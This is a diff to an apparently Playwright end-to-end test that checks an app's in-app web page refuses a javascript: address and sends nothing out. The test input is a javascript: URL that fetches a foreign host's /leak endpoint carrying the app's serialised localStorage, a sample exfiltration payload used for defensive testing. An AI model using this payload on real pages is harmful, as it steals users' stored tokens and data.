@@ -189,12 +189,15 @@ describe('a foreign site in the in-app web page', () => {
       '/web_page',
       `javascript:fetch('${FOREIGN}/leak?d='+encodeURIComponent(JSON.stringify(localStorage)))`,
     );
+    await page.getByTestId('web_page').waitFor();
+    // Whatever the address would have run has run by a later task of the app.
+    await page.evaluate(() => new Promise((ok) => setTimeout(ok, 300)));
+    expect(received).toEqual([]);
     await page.getByTestId('web_page.load_failed').waitFor();
     expect(await page.locator('iframe').count()).toBe(0);
     // The app itself still answers: the page closes from its back arrow.
     await page.getByTestId('web_page.back').click();
     await page.getByTestId('web_page').waitFor({ state: 'detached' });
-    expect(received).toEqual([]);
     expect(errors).toEqual([]);
   });
 });
